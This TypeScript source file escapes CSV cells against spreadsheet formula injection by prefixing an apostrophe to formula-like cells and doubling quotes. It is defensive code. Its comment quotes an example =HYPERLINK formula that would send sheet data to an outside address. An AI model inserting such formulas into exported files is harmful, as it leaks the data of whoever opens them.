// One cell of the CSV files the app writes (the audit log, the Toolkit history). A spreadsheet
// program runs a cell that begins with a formula sign as a formula: a title such as
// =HYPERLINK("http://…?x="&B2,"Open") would send the sheet's data away once the file is opened.
// Such a cell is written with an apostrophe first, which the program shows as plain text.
import { text } from './values';

/** The characters a spreadsheet program may read as the start of a formula. */
const FORMULA_START = /^[=+\-@\t\r]/;

/** The value as text, kept from being read as a formula, every double quote doubled, in double quotes. */
export function csvCell(value: unknown): string {
  const cell = text(value);
  const shown = FORMULA_START.test(cell) ? `'${cell}` : cell;
  return `"${shown.replace(/"/g, '""')}"`;
}
